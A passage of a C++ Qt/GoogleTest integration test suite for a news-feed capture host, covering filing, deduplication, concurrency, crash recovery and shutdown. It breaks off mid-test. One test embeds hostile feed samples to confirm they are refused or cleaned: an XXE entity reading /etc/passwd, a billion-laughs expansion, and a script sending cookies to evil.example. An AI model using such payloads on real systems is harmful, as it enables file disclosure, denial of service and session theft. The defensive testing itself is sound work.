// The zeze-capture host run as a station runs it, against feeds served by a real
// HTTP server on loopback, on both backends: what it files, that it files each
// item once (across rounds and across two hosts at once), and how it copes with
// hostile feeds and servers.
#include "ToolFixture.h"
#include "support/FeedTestServer.h"

#include <QDeadlineTimer>
#include <QThread>

using namespace zeze::test::tool;
using zeze::test::FeedTestServer;

namespace {

// ZEZE_TEST_CAPTURE names another build of the host (to try a test on older code).
QString capturePath()
{
    const QString other = qEnvironmentVariable("ZEZE_TEST_CAPTURE");
    // An empty or unset ZEZE_TEST_CAPTURE falls back to the host built in this tree.
    return other.isEmpty() ? QStringLiteral(ZEZE_BINARY_DIR) + QStringLiteral("/apps/zeze-capture/zeze-capture")
                           : other;
}

QByteArray fixture(const char* name)
{
    // Fixtures are read from the source tree; if one cannot be opened, the failure is recorded and
    // an empty body is returned.
    QFile f(QStringLiteral(ZEZE_SOURCE_DIR "/tests/publish/feeds/") + QLatin1String(name));
    EXPECT_TRUE(f.open(QIODevice::ReadOnly)) << name;
    return f.readAll();
}

QString rfc822(const QDateTime& d)
{
    // The C locale keeps day and month names in English whatever the system locale is; for
    // example, noon UTC on 11 Dec 2024 gives "Wed, 11 Dec 2024 12:00:00 GMT".
    return QLocale::c().toString(d.toUTC(), QStringLiteral("ddd, dd MMM yyyy hh:mm:ss")) + QStringLiteral(" GMT");
}

// An RSS 2.0 feed of items "<prefix> 1".."<prefix> n", newest first.
QByteArray generatedFeed(const QString& prefix, int first, int last, const QDateTime& newest)
{
    QString xml = QStringLiteral("<?xml version=\"1.0\"?><rss version=\"2.0\"><channel><title>Generated</title>");
    // Counting down from last puts the newest item first in the XML.
    for (int i = last; i >= first; --i)
        xml += QStringLiteral("<item><title>%1 %2</title><link>http://gen.example/%1/%2</link>"
                              "<description>Item %2 of the %1 feed.</description><guid>%1-%2</guid>"
                              "<pubDate>%3</pubDate></item>")
                   .arg(prefix)
                   .arg(i)
                   .arg(rfc822(newest.addSecs(qint64(i - last) * 60)));
    xml += QStringLiteral("</channel></rss>");
    return xml.toUtf8();
}

class Capture : public ZezeTool {
protected:
    void SetUp() override
    {
        ZezeTool::SetUp();
        // Nothing more is set up when the base fixture has already skipped or failed.
        if (IsSkipped() || HasFatalFailure())
            return;
        // Both the host binary and the loopback feed server must be usable before any test body
        // runs.
        ASSERT_TRUE(QFileInfo(capturePath()).isExecutable()) << capturePath().toStdString();
        ASSERT_TRUE(server.Start()) << server.Error().toStdString();
    }

    // Starts the host without waiting for it, in the same temporary home and database as the
    // fixture's tools and as user "capture"; the caller must pass the process to finish().
    std::unique_ptr<QProcess> start(const QStringList& args) const
    {
        auto p = std::make_unique<QProcess>();
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QStringLiteral("ZEZE_REGISTRY"), QDir(m_env.home()).filePath(QStringLiteral("registry.ini")));
        env.insert(QStringLiteral("XDG_CONFIG_HOME"), QDir(m_env.home()).filePath(QStringLiteral("config")));
        env.remove(QStringLiteral("ZEZE_DB"));
        p->setProcessEnvironment(env);
        p->setWorkingDirectory(m_env.home());
        p->start(capturePath(), m_db + QStringList{QStringLiteral("--user"), QStringLiteral("capture")} + args);
        EXPECT_TRUE(p->waitForStarted(10000));
        p->closeWriteChannel();
        return p;
    }
    // On timeout the process is killed and err is set to "timed out"; a crash, rather than a
    // normal exit, reports exit code -2.
    static ToolRun finish(QProcess& p, int ms = 120000)
    {
        ToolRun r;
        if (!p.waitForFinished(ms)) {
            p.kill();
            p.waitForFinished(5000);
            r.err = QStringLiteral("timed out");
            return r;
        }
        r.exitCode = p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -2;
        r.out = QString::fromUtf8(p.readAllStandardOutput());
        r.err = QString::fromUtf8(p.readAllStandardError());
        return r;
    }
    // As many hosts at once, each running one round.
    std::vector<ToolRun> captureAll(int hosts, const QStringList& args = {}) const
    {
        std::vector<std::unique_ptr<QProcess>> ps;
        // All hosts are started before any is waited on, so they run their rounds at the same
        // time.
        for (int i = 0; i < hosts; ++i)
            ps.push_back(start(QStringList{QStringLiteral("--once")} + args));
        std::vector<ToolRun> runs;
        for (auto& p : ps)
            runs.push_back(finish(*p));
        return runs;
    }
    // A single host running one round with --once.
    ToolRun capture(const QStringList& args = {}) const { return captureAll(1, args).front(); }

    // Adds a subscription through the tool and returns the reference it prints; output that is not
    // a number gives 0.
    qint32 subscribe(const QString& source, int category, int priority, const QString& kind = QStringLiteral("rss"))
    {
        const ToolRun r =
            tool({QStringLiteral("feeds"), QStringLiteral("add"), kind, source, QStringLiteral("--category"),
                  QString::number(category), QStringLiteral("--priority"), QString::number(priority)});
        EXPECT_RUN_OK(r);
        return r.out.trimmed().toInt();
    }
    qint32 subscribeFeed(const QString& path, int category = 500, int priority = 1)
    {
        return subscribe(server.Source(path), category, priority);
    }

    // The first row of a query, by column name.
    QVariantMap row(const QString& sql, const QVariantList& params = {})
    {
        QVariantMap m;
        zeze::Recordset rs;
        // Returns an empty map when the query fails or has no rows, which callers test with
        // isEmpty().
        if (!rs.Open(sql, Db(), zeze::Recordset::adLockReadOnly, params) || rs.IsEOF())
            return m;
        for (int i = 0; i < rs.FieldCount(); ++i)
            m.insert(rs.Fields(i).Name().toLower(), rs.Fields(i).Value());
        return m;
    }
    // Counts only stories with Flags 512, the value each captured story is expected to carry.
    qint64 stories() { return count(QStringLiteral("SELECT COUNT(*) FROM [Stories] WHERE [Flags]=512")); }
    QString activityLog() const
    {
        QString all;
        // Joins every .log file under the database's Logs folder in the order entryList gives;
        // files that cannot be opened are skipped.
        const QDir logs(QDir(DBLocation()).filePath(QStringLiteral("Logs")));
        for (const QString& f : logs.entryList({QStringLiteral("*.log")}, QDir::Files)) {
            QFile file(logs.filePath(f));
            if (file.open(QIODevice::ReadOnly))
                all += QString::fromUtf8(file.readAll());
        }
        return all;
    }

    // Serves the feeds at loopback addresses and keeps the rules and the request log that the
    // tests set and inspect.
    FeedTestServer server;
};

} // namespace

TEST_P(Capture, FilesRss2Rss1AndAtomItemsWithEveryField)
{
    ASSERT_TRUE(server.Put(QStringLiteral("/valley.xml"), fixture("rss2.xml")));
    ASSERT_TRUE(server.Put(QStringLiteral("/hills.rdf"), fixture("rss1.xml")));
    ASSERT_TRUE(server.Put(QStringLiteral("/Coast/Atom.xml"), fixture("atom.xml")));
    // The three feeds get different categories and priorities so that each story can be traced
    // back to its subscription.
    const qint32 valley = subscribeFeed(QStringLiteral("/valley.xml"), 500, 2);
    subscribeFeed(QStringLiteral("/hills.rdf"), 101, 3);
    subscribeFeed(QStringLiteral("/Coast/Atom.xml"), 500, 1);

    const ToolRun r = capture();
    EXPECT_RUN_OK(r);
    EXPECT_TRUE(r.out.contains(QStringLiteral("/valley.xml': 2 new stories, 0 already captured (RSS 2.0)")))
        << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("/hills.rdf': 2 new stories, 0 already captured (RSS 1.0)")));
    EXPECT_TRUE(r.out.contains(QStringLiteral("/Coast/Atom.xml': 2 new stories, 0 already captured (Atom 1.0)")));
    // Two items from each of the three feeds.
    EXPECT_EQ(stories(), 6);

    // Straight from the database: the RSS 2.0 item with quotes and a line break in its title.
    const QVariantMap bypass = row(QStringLiteral("SELECT * FROM [Stories] WHERE [ExternalReference]=?"),
                                   {QStringLiteral("valley-2024-0007")});
    ASSERT_FALSE(bypass.isEmpty());
    EXPECT_EQ(bypass.value(QStringLiteral("title")).toString(),
              QStringLiteral("Council \"approves\" O'Neill's & Co bypass plan"));
    EXPECT_EQ(bypass.value(QStringLiteral("hyperlink")).toString(),
              QStringLiteral("http://valley.example/news/bypass?id=7&src=rss"));
    EXPECT_EQ(bypass.value(QStringLiteral("author")).toString(), QStringLiteral("desk@valley.example (Jo Reporter)"));
    EXPECT_EQ(bypass.value(QStringLiteral("category")).toInt(), 500);
    EXPECT_EQ(bypass.value(QStringLiteral("priority")).toInt(), 2);
    EXPECT_EQ(bypass.value(QStringLiteral("flags")).toInt(), 512);
    // The feed's UTC time is compared in local time, which is how the database value reads back
    // here.
    EXPECT_EQ(bypass.value(QStringLiteral("created")).toDateTime(),
              QDateTime(QDate(2024, 12, 11), QTime(8, 30), Qt::UTC).toLocalTime());
    const QString body = bypass.value(QStringLiteral("body")).toString();
    EXPECT_TRUE(body.contains(QStringLiteral("<b>7 to 2</b>"))) << body.toStdString();
    EXPECT_TRUE(body.contains(QStringLiteral("Work starts in May.")));
    // The body keeps its harmless markup but none of the script content.
    for (const char* unsafe : {"<script", "alert(", "onclick", "steal()"})
        EXPECT_FALSE(body.contains(QLatin1String(unsafe))) << unsafe;

    const QVariantMap river =
        row(QStringLiteral("SELECT * FROM [Stories] WHERE [Title]=?"), {QStringLiteral("River levels fall")});
    const QString riverBody = river.value(QStringLiteral("body")).toString();
    EXPECT_TRUE(riverBody.contains(QStringLiteral("<em>overnight</em>"))) << riverBody.toStdString();
    for (const char* unsafe : {"<iframe", "javascript:", "evil.example"})
        EXPECT_FALSE(riverBody.contains(QLatin1String(unsafe))) << unsafe;
    EXPECT_EQ(river.value(QStringLiteral("author")).toString(), QStringLiteral("Sam Hydro"));

    const QVariantMap snow =
        row(QStringLiteral("SELECT * FROM [Stories] WHERE [Title]=?"), {QStringLiteral("Snow closes pass")});
    // The RSS 1.0 item carries no guid here; the expected external reference is its link.
    EXPECT_EQ(snow.value(QStringLiteral("externalreference")).toString(),
              QStringLiteral("http://hills.example/story/1"));
    EXPECT_EQ(snow.value(QStringLiteral("category")).toInt(), 101);
    EXPECT_EQ(snow.value(QStringLiteral("priority")).toInt(), 3);
    // An item without an author is credited to its feed.
    EXPECT_EQ(
        row(QStringLiteral("SELECT [Author] FROM [Stories] WHERE [Title]=?"), {QStringLiteral("Ski lift reopens")})
            .value(QStringLiteral("author"))
            .toString(),
        QStringLiteral("Hills Gazette"));

    // The Atom entry's relative link is resolved against the feed's address.
    const QVariantMap harbour =
        row(QStringLiteral("SELECT * FROM [Stories] WHERE [Title]=?"), {QStringLiteral("Harbour reopens")});
    // The expected hyperlink is built from the test server's own address, so it matches whatever
    // port the server bound.
    EXPECT_EQ(harbour.value(QStringLiteral("hyperlink")).toString(), server.Url(QStringLiteral("/news/harbour")));
    EXPECT_EQ(harbour.value(QStringLiteral("author")).toString(), QStringLiteral("Pat Harbour"));
    EXPECT_FALSE(harbour.value(QStringLiteral("body")).toString().contains(QStringLiteral("<script")));

    // The story list and zezetool show the same stories.
    const QJsonDocument list =
        json({QStringLiteral("story"), QStringLiteral("list"), QStringLiteral("--category"), QStringLiteral("500")});
    QStringList titles;
    for (const QJsonValue& v : list.array())
        titles << v.toObject().value(QStringLiteral("Title")).toString();
    for (const char* t : {"Council \"approves\" O'Neill's & Co bypass plan", "River levels fall", "Harbour reopens",
                          "Tide tables <updated>"})
        EXPECT_TRUE(titles.contains(QString::fromUtf8(t)))
            << t << " in " << titles.join(QStringLiteral(" | ")).toStdString();
    // The story's database reference is what "story show" takes.
    const QJsonObject shown =
        json({QStringLiteral("story"), QStringLiteral("show"), bypass.value(QStringLiteral("reference")).toString()})
            .object();
    EXPECT_EQ(shown.value(QStringLiteral("Hyperlink")).toString(),
              bypass.value(QStringLiteral("hyperlink")).toString());
    EXPECT_EQ(shown.value(QStringLiteral("ExternalReference")).toString(), QStringLiteral("valley-2024-0007"));
    EXPECT_EQ(shown.value(QStringLiteral("flags")).toInt(), 512);
    // The displayed time is the same instant in local time, in ISO form without a zone.
    EXPECT_EQ(shown.value(QStringLiteral("Created")).toString(),
              QStringLiteral("%1").arg(QDateTime(QDate(2024, 12, 11), QTime(8, 30), Qt::UTC)
                                           .toLocalTime()
                                           .toString(QStringLiteral("yyyy-MM-ddTHH:mm:ss"))));

    // The subscription records its last retrieval through the subscription calls.
    const QVariantMap feed = row(QStringLiteral("SELECT * FROM [TwitterRSSFeeds] WHERE [reference]=?"), {valley});
    EXPECT_FALSE(feed.value(QStringLiteral("lastretrieval")).isNull());
    // After the round, the subscription's last status id is the external reference of the valley
    // feed's item.
    EXPECT_EQ(feed.value(QStringLiteral("laststatusid")).toString(), QStringLiteral("valley-2024-0007"));
    const QString log = activityLog();
    EXPECT_TRUE(log.contains(QStringLiteral("/valley.xml': 2 new stories"))) << log.toStdString();
    EXPECT_TRUE(log.contains(QStringLiteral("Capture stopped")));
}

TEST_P(Capture, LaterRoundsFileOnlyWhatIsNew)
{
    // An hour in the past keeps every generated item from being dated in the future.
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    ASSERT_TRUE(server.Put(QStringLiteral("/wire.xml"), generatedFeed(QStringLiteral("wire"), 1, 5, now)));
    // A server that sends no validators: the database alone keeps it from refiling.
    ASSERT_TRUE(server.Put(QStringLiteral("/plain.xml"), generatedFeed(QStringLiteral("plain"), 1, 3, now)));
    ASSERT_TRUE(server.SetRules({QStringLiteral("novalidators /plain.xml")}));
    subscribeFeed(QStringLiteral("/wire.xml"));
    subscribeFeed(QStringLiteral("/plain.xml"));

    EXPECT_RUN_OK(capture());
    // Five wire items plus three plain items.
    EXPECT_EQ(stories(), 8);

    // With validators, wire.xml answers "not changed"; plain.xml is fetched and parsed again, and
    // its three items are recognised as already captured.
    const ToolRun second = capture();
    EXPECT_RUN_OK(second);
    EXPECT_TRUE(second.out.contains(QStringLiteral("/wire.xml': not changed since the last round")))
        << second.out.toStdString();
    EXPECT_TRUE(second.out.contains(QStringLiteral("/plain.xml': 0 new stories, 3 already captured")));
    EXPECT_EQ(stories(), 8);
    // The second request was conditional.
    QStringList wireRequests = server.Requests().filter(QStringLiteral("GET /wire.xml"));
    // Exactly two GETs show that the second round did not fetch wire.xml more than once.
    ASSERT_EQ(wireRequests.size(), 2);
    EXPECT_FALSE(wireRequests[1].contains(QStringLiteral("inm= ")));

    // Two items added, the oldest dropped: only the two are filed, oldest first.
    ASSERT_TRUE(server.Put(QStringLiteral("/wire.xml"), generatedFeed(QStringLiteral("wire"), 2, 7, now)));
    ASSERT_TRUE(server.Put(QStringLiteral("/plain.xml"), generatedFeed(QStringLiteral("plain"), 1, 4, now)));
    const ToolRun third = capture();
    EXPECT_RUN_OK(third);
    EXPECT_TRUE(third.out.contains(QStringLiteral("/wire.xml': 2 new stories, 4 already captured")))
        << third.out.toStdString();
    EXPECT_TRUE(third.out.contains(QStringLiteral("/plain.xml': 1 new story, 3 already captured")));
    // Eight earlier stories plus two wire and one plain.
    EXPECT_EQ(stories(), 11);
    // A lower reference for "wire 6" than for "wire 7" shows the older item was filed first.
    EXPECT_LT(row(QStringLiteral("SELECT [Reference] FROM [Stories] WHERE [Title]=?"), {QStringLiteral("wire 6")})
                  .value(QStringLiteral("reference"))
                  .toInt(),
              row(QStringLiteral("SELECT [Reference] FROM [Stories] WHERE [Title]=?"), {QStringLiteral("wire 7")})
                  .value(QStringLiteral("reference"))
                  .toInt());
    // Counts external references that appear on more than one story; zero means nothing was filed
    // twice.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM (SELECT [ExternalReference] FROM [Stories] GROUP BY "
                                   "[ExternalReference] HAVING COUNT(*) > 1) AS D")),
              0);
}

TEST_P(Capture, AFailedFeedIsTriedAgainAtTheNextRound)
{
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    ASSERT_TRUE(server.SetRules({QStringLiteral("status /late.xml 503")}));
    const qint32 late = subscribeFeed(QStringLiteral("/late.xml"));
    const ToolRun first = capture();
    // A failed feed makes the round end with exit code 1.
    EXPECT_EQ(first.exitCode, 1);
    EXPECT_TRUE(first.err.contains(QStringLiteral("/late.xml': failed - the server answered 503")))
        << first.err.toStdString();
    EXPECT_EQ(stories(), 0);

    // Clearing the rules lets the server answer normally, so the same subscription succeeds in the
    // next round.
    ASSERT_TRUE(server.SetRules({}));
    ASSERT_TRUE(server.Put(QStringLiteral("/late.xml"), generatedFeed(QStringLiteral("late"), 1, 2, now)));
    EXPECT_RUN_OK(capture());
    EXPECT_EQ(stories(), 2);
    const QVariantMap state = row(QStringLiteral("SELECT * FROM [FeedFetchState] WHERE [FeedReference]=?"), {late});
    // A successful fetch clears the error recorded by the failed one and stores the server's ETag.
    EXPECT_EQ(state.value(QStringLiteral("lasterror")).toString(), QString());
    EXPECT_FALSE(state.value(QStringLiteral("etag")).toString().isEmpty());
}

TEST_P(Capture, ShowsItsProgressOnATerminal)
{
    // Only the SQLite run takes this test.
    if (backend() != zeze::Backend::SQLite)
        GTEST_SKIP() << "the terminal is the same on every backend";
    if (!QFileInfo::exists(QStringLiteral("/usr/bin/script")))
        GTEST_SKIP() << "no script(1) to give the host a terminal";
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    ASSERT_TRUE(server.Put(QStringLiteral("/tty.xml"), generatedFeed(QStringLiteral("tty"), 1, 2, now)));
    subscribeFeed(QStringLiteral("/tty.xml"));
    QStringList command{capturePath()};
    command << m_db << QStringLiteral("--user") << QStringLiteral("capture") << QStringLiteral("--once");
    // Each argument is wrapped in single quotes, and any quote inside becomes '\'', so O'x turns
    // into 'O'\''x' for the shell script(1) runs.
    for (QString& a : command)
        a = QLatin1Char('\'') + a.replace(QLatin1Char('\''), QStringLiteral("'\\''")) + QLatin1Char('\'');
    QProcess p;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("ZEZE_REGISTRY"), QDir(m_env.home()).filePath(QStringLiteral("registry.ini")));
    p.setProcessEnvironment(env);
    // script(1) runs the command on a pseudo-terminal: -q quiet, -e the child's exit code, -f
    // flushing, -c the command; the typescript goes to /dev/null and the output comes back on
    // stdout.
    p.start(QStringLiteral("/usr/bin/script"),
            {QStringLiteral("-qefc"), command.join(QLatin1Char(' ')), QStringLiteral("/dev/null")});
    ASSERT_TRUE(p.waitForFinished(60000));
    const QString out = QString::fromUtf8(p.readAll());
    EXPECT_EQ(p.exitCode(), 0) << out.toStdString();
    // On a terminal the progress line begins with a carriage return, so each update overwrites the
    // one before.
    EXPECT_TRUE(
        out.contains(QStringLiteral("\rCapturing feeds - Fetching ") + server.Source(QStringLiteral("/tty.xml"))))
        << out.toStdString();
    EXPECT_TRUE(out.contains(QStringLiteral("/tty.xml': 2 new stories")));
}

TEST_P(Capture, TwoHostsAtOnceFileEachItemOnce)
{
    // Each round brings new items to two feeds, more than one batch of them;
    // three hosts capture at once.
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    subscribeFeed(QStringLiteral("/a.xml"));
    subscribeFeed(QStringLiteral("/b.xml"));
    // Each round extends both feeds to (round+1)*50 items, so every round brings 50 new items to
    // each feed.
    const int rounds = 3, perRound = 50;
    for (int round = 0; round < rounds; ++round) {
        SCOPED_TRACE(round);
        ASSERT_TRUE(
            server.Put(QStringLiteral("/a.xml"), generatedFeed(QStringLiteral("a"), 1, (round + 1) * perRound, now)));
        ASSERT_TRUE(
            server.Put(QStringLiteral("/b.xml"), generatedFeed(QStringLiteral("b"), 1, (round + 1) * perRound, now)));
        // Three hosts race over the same new items in every round.
        for (const ToolRun& r : captureAll(3))
            EXPECT_RUN_OK(r);
        // 100, 200 and 300 stories after the three rounds.
        EXPECT_EQ(stories(), 2 * (round + 1) * perRound);
    }
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM (SELECT [ExternalReference] FROM [Stories] GROUP BY "
                                   "[ExternalReference] HAVING COUNT(*) > 1) AS D")),
              0);
    // One claim per item: 2 feeds × 3 rounds × 50 items, that is 300.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [CapturedFeedItems]")), 2 * rounds * perRound);
    // Every claim must point at an existing story.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [CapturedFeedItems] C WHERE NOT EXISTS (SELECT 1 FROM "
                                   "[Stories] S WHERE S.[Reference]=C.[StoryReference])")),
              0);
}

TEST_P(Capture, AHostKilledWhileFilingLosesNothing)
{
    // Killed once some of the feed's batches are in: the next round files the
    // rest, each item once, every claim with its story.
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    // Enough items for the round to take several batches, so the kill can land part-way through.
    const int items = 600;
    ASSERT_TRUE(server.Put(QStringLiteral("/big.xml"), generatedFeed(QStringLiteral("big"), 1, items, now)));
    subscribeFeed(QStringLiteral("/big.xml"));
    auto p = start({QStringLiteral("--once")});
    QDeadlineTimer deadline(60000);
    // Polls every 5 ms until the first story is in, the host exits or a minute passes.
    while (stories() == 0 && !deadline.hasExpired() && p->state() == QProcess::Running)
        QThread::msleep(5);
    p->kill();
    p->waitForFinished(10000);
    const qint64 before = stories();
    EXPECT_GT(before, 0);
    // A count between zero and 600 shows the kill landed part-way through the filing.
    EXPECT_LT(before, items); // killed part-way
    const ToolRun r = capture();
    EXPECT_RUN_OK(r);
    // The next round files the rest, bringing the total to exactly the feed's 600 items.
    EXPECT_EQ(stories(), items);
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [CapturedFeedItems]")), items);
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [CapturedFeedItems] C WHERE NOT EXISTS (SELECT 1 FROM "
                                   "[Stories] S WHERE S.[Reference]=C.[StoryReference])")),
              0);
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM (SELECT [ExternalReference] FROM [Stories] GROUP BY "
                                   "[ExternalReference] HAVING COUNT(*) > 1) AS D")),
              0);
}

TEST_P(Capture, HostileFeedsAreRefusedOrCleanedAndTheOthersStillCaptured)
{
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    ASSERT_TRUE(server.Put(QStringLiteral("/good.xml"), generatedFeed(QStringLiteral("good"), 1, 3, now)));
    // The body ends inside an unclosed title, so it is not well-formed.
    ASSERT_TRUE(server.Put(QStringLiteral("/malformed.xml"),
                           "<rss version=\"2.0\"><channel><item><title>One</title></item><item><title>Two"));
    // The title names an external entity that refers to a local file.
    ASSERT_TRUE(server.Put(QStringLiteral("/xxe.xml"),
                           "<?xml version=\"1.0\"?><!DOCTYPE rss [<!ENTITY x SYSTEM \"file:///etc/passwd\">]>"
                           "<rss version=\"2.0\"><channel><item><title>&x;</title></item></channel></rss>"));
    // Each entity repeats the one before ten times, so &g; would expand to a million copies of
    // "lol", three million characters.
    ASSERT_TRUE(
        server.Put(QStringLiteral("/laughs.xml"),
                   "<?xml version=\"1.0\"?><!DOCTYPE rss [<!ENTITY a \"lol\">"
                   "<!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\"><!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\">"
                   "<!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\"><!ENTITY e \"&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;\">"
                   "<!ENTITY f \"&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;\"><!ENTITY g \"&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;\">]>"
                   "<rss version=\"2.0\"><channel><item><title>&g;</title></item></channel></rss>"));
    // Windows-1252 without a declaration, a script in the body, an escape
    // sequence and line breaks in the title: filed, cleaned.
    ASSERT_TRUE(
        server.Put(QStringLiteral("/latin.xml"),
                   "<rss version=\"2.0\"><channel><title>Latin</title><item><title>Caf\xE9 \x93news\x94\x1B"
                   "&#13;&#10;[2J</title><guid>latin-1</guid><description>&lt;p&gt;Hello&lt;/p&gt;&lt;script&gt;"
                   "document.location='http://evil.example/?c='+document.cookie&lt;/script&gt;</description>"
                   "<pubDate>not a date</pubDate></item></channel></rss>"));
    // The body size 52428800 is 50 × 1024 × 1024, well beyond the 10 MB limit in the expected
    // reason; the two redirects point at each other.
    ASSERT_TRUE(
        server.SetRules({QStringLiteral("big /huge.xml 52428800"), QStringLiteral("hang /silent.xml"),
                         QStringLiteral("redirect /loop1.xml /loop2.xml"),
                         QStringLiteral("redirect /loop2.xml /loop1.xml"), QStringLiteral("status /missing.xml 404")}));
    const struct {
        const char* path;
        const char* reason; // "" = captured
    } feeds[] = {
        {"/malformed.xml", "the feed is not well-formed XML"},
        {"/xxe.xml", "declares entities"},
        {"/laughs.xml", "entit"}, // refused at its declarations or at the loop libxml2 detects
        {"/huge.xml", "larger than the limit of 10 MB"},
        {"/silent.xml", "no complete answer within 3 seconds"},
        {"/loop1.xml", "too many redirects"},
        {"/missing.xml", "404 Not Found"},
        {"/good.xml", ""},
        {"/latin.xml", ""},
    };
    for (const auto& f : feeds)
        subscribeFeed(QLatin1String(f.path));
    // A Twitter subscription, which the round skips rather than fails.
    subscribe(QStringLiteral("@ExampleNewsDesk"), 401, 1, QStringLiteral("twitter"));

    // A three-second timeout matches the reason expected for the silent feed.
    const ToolRun r = capture({QStringLiteral("--timeout"), QStringLiteral("3")});
    // Exit code 1 because some feeds fail, even though the good ones are captured.
    EXPECT_EQ(r.exitCode, 1) << r.err.toStdString();
    for (const auto& f : feeds) {
        SCOPED_TRACE(f.path);
        const QString name = QStringLiteral("Feed '") + server.Source(QLatin1String(f.path)) + QLatin1Char('\'');
        if (*f.reason) {
            // Each refused feed must have exactly one failure line on stderr.
            const QStringList lines = r.err.split(QLatin1Char('\n')).filter(name + QStringLiteral(": failed - "));
            ASSERT_EQ(lines.size(), 1) << r.err.toStdString();
            EXPECT_TRUE(lines[0].contains(QLatin1String(f.reason))) << lines[0].toStdString();
            EXPECT_FALSE(lines[0].contains(QStringLiteral("root:"))); // nothing of /etc/passwd
        } else {
            EXPECT_TRUE(r.out.contains(name + QStringLiteral(": "))) << r.out.toStdString();
        }
    }
    EXPECT_TRUE(r.out.contains(QStringLiteral("Twitter '@ExampleNewsDesk': skipped - Twitter subscriptions are not "
                                              "captured")))
        << r.out.toStdString();
    // Only the good feeds' items, whole.
    EXPECT_EQ(stories(), 4);
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [CapturedFeedItems]")), 4);
    const QVariantMap latin =
        row(QStringLiteral("SELECT * FROM [Stories] WHERE [ExternalReference]=?"), {QStringLiteral("latin-1")});
    // The title's Windows-1252 bytes read as é and curly quotes, while the escape character and
    // the line break are gone.
    EXPECT_EQ(latin.value(QStringLiteral("title")).toString(), QStringLiteral("Caf\u00e9 \u201cnews\u201d [2J"));
    EXPECT_FALSE(latin.value(QStringLiteral("body")).toString().contains(QStringLiteral("script")));
    EXPECT_FALSE(latin.value(QStringLiteral("body")).toString().contains(QStringLiteral("evil.example")));
    // A date that cannot be read becomes the time of capture.
    EXPECT_LT(std::abs(latin.value(QStringLiteral("created")).toDateTime().secsTo(QDateTime::currentDateTime())), 600);
    // Failed feeds keep their reason, which the subscription list shows, and are not marked read.
    const ToolRun list = tool({QStringLiteral("feeds"), QStringLiteral("list")});
    EXPECT_TRUE(list.out.contains(server.Source(QStringLiteral("/missing.xml")) +
                                  QStringLiteral("  category 500  priority 1  last error: the server answered 404 "
                                                 "Not Found")))
        << list.out.toStdString();
    // All seven refused feeds keep a non-empty last error.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [FeedFetchState] WHERE [LastError] <> ''")), 7);
    // Only the two captured feeds, good.xml and latin.xml, have a last retrieval time.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [TwitterRSSFeeds] WHERE NOT [LastRetrieval] IS NULL")), 2);
}

TEST_P(Capture, HousekeepingExpiresCapturedStoriesWhichAreNotFiledAgain)
{
    // Stories in category 500 are given a kill time of 24 hours.
    const ToolRun set = tool({QStringLiteral("category"), QStringLiteral("set"), QStringLiteral("story"),
                              QStringLiteral("500"), QStringLiteral("--kill-hours"), QStringLiteral("24")});
    EXPECT_RUN_OK(set);
    const QDateTime now = QDateTime::currentDateTimeUtc();
    // Item 1 is three days old, item 2 one hour.
    QByteArray feed = generatedFeed(QStringLiteral("kh"), 1, 2, now.addSecs(-3600));
    // Item 1 is dated one minute before item 2; replacing that date makes item 1 three days old,
    // past the 24 hours.
    feed.replace(rfc822(now.addSecs(-3600 - 60)).toUtf8(), rfc822(now.addDays(-3)).toUtf8());
    ASSERT_TRUE(server.Put(QStringLiteral("/kh.xml"), feed));
    // Without validators, the second round fetches and parses the feed again, so the old item is
    // offered once more.
    ASSERT_TRUE(server.SetRules({QStringLiteral("novalidators /kh.xml")}));
    subscribeFeed(QStringLiteral("/kh.xml"));
    for (int round = 0; round < 2; ++round) {
        const ToolRun r = capture();
        EXPECT_RUN_OK(r);
        // After each round, only the one-hour-old item is left as a story.
        EXPECT_EQ(stories(), 1) << round;
        EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [Stories] WHERE [Title]='kh 2'")), 1);
    }
}

TEST_P(Capture, StopsCleanlyOnSigterm)
{
    const QDateTime now = QDateTime::currentDateTimeUtc().addSecs(-3600);
    ASSERT_TRUE(server.Put(QStringLiteral("/first.xml"), generatedFeed(QStringLiteral("first"), 1, 3, now)));
    ASSERT_TRUE(server.SetRules({QStringLiteral("hang /silent.xml")}));
    subscribeFeed(QStringLiteral("/first.xml"));
    subscribeFeed(QStringLiteral("/silent.xml"));
    // A one-hour interval keeps the host running after its first round, so only the signal ends
    // it.
    auto p = start({QStringLiteral("--interval"), QStringLiteral("3600")});
    // Wait until the first feed is filed and the host waits on the silent one.
    QString out;
    QDeadlineTimer deadline(60000);
    // Reads stdout until the first feed's result line appears, the host exits or a minute passes.
    while (!out.contains(QStringLiteral("/first.xml'")) && !deadline.hasExpired() && p->state() == QProcess::Running) {
        p->waitForReadyRead(200);
        out += QString::fromUtf8(p->readAllStandardOutput());
    }
    ASSERT_TRUE(out.contains(QStringLiteral("/first.xml': 3 new stories"))) << out.toStdString();
    // A short pause so the host is waiting on silent.xml when the signal arrives.
    QThread::msleep(300);
    QElapsedTimer clock;
    clock.start();
